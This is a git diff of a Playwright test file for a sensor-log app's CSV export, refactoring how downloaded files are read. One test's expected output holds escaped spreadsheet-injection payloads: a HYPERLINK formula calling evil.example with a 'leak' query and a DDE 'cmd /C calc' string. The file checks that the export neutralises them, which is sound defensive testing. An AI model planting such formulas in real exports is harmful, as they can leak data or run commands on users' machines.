@@ -2,7 +2,7 @@ import { expect, test, type Locator, type Page } from '@playwright/test';
 import { binaryRecordsReconstruct } from '../src/app/link/records';
 import { measurementSeries } from '../src/app/sim/measurement-series';
 import { encodePackedFile } from '../src/app/sim/packed-file';
-import { connectFromDiscover, openApp, screenshot, seedFiles, visiblePage, type SeededFile } from './app-support';
+import { connectFromDiscover, downloadedText, openApp, screenshot, seedFiles, visiblePage, type SeededFile } from './app-support';
 
 const HEADER = 'Quorvel BLE Version, 0.1.0\nDownload Location (lat/long), -33.85678,151.2153\n';
 const START = Date.UTC(2026, 2, 1) / 1000;
@@ -236,14 +236,7 @@ test.describe('data view', () => {
     await view.getByRole('button', { name: 'Export CSV' }).click();
     const file = await download;
     expect(file.suggestedFilename()).toBe('C4000000000B_LOG00001-series.csv');
-    const text = await new Promise<string>((resolve, reject) => {
-      file.createReadStream().then((stream) => {
-        let body = '';
-        stream.on('data', (chunk) => (body += chunk));
-        stream.on('end', () => resolve(body));
-        stream.on('error', reject);
-      }, reject);
-    });
+    const text = await downloadedText(file);
     expect(text).toBe(
       'Date-time,Pressure,Temperature\n' +
         '2026-03-01T00:00:00Z,50,12\n' +
@@ -283,8 +276,7 @@ test.describe('data view', () => {
     const download = page.waitForEvent('download');
     await view.getByRole('button', { name: 'Export CSV' }).click();
     const file = await download;
-    let body = '';
-    for await (const chunk of await file.createReadStream()) body += chunk;
+    const body = await downloadedText(file);
     expect(body).toBe(
       'Date-time,"\'=HYPERLINK(""http://evil.example/?leak"")","\'+cmd|\' /C calc\'!A0","\'@SUM(A1:A9)","\'-Depth"\n' +
         '2026-03-01T00:00:00Z,-3.5,1,2,-0.25\n' +
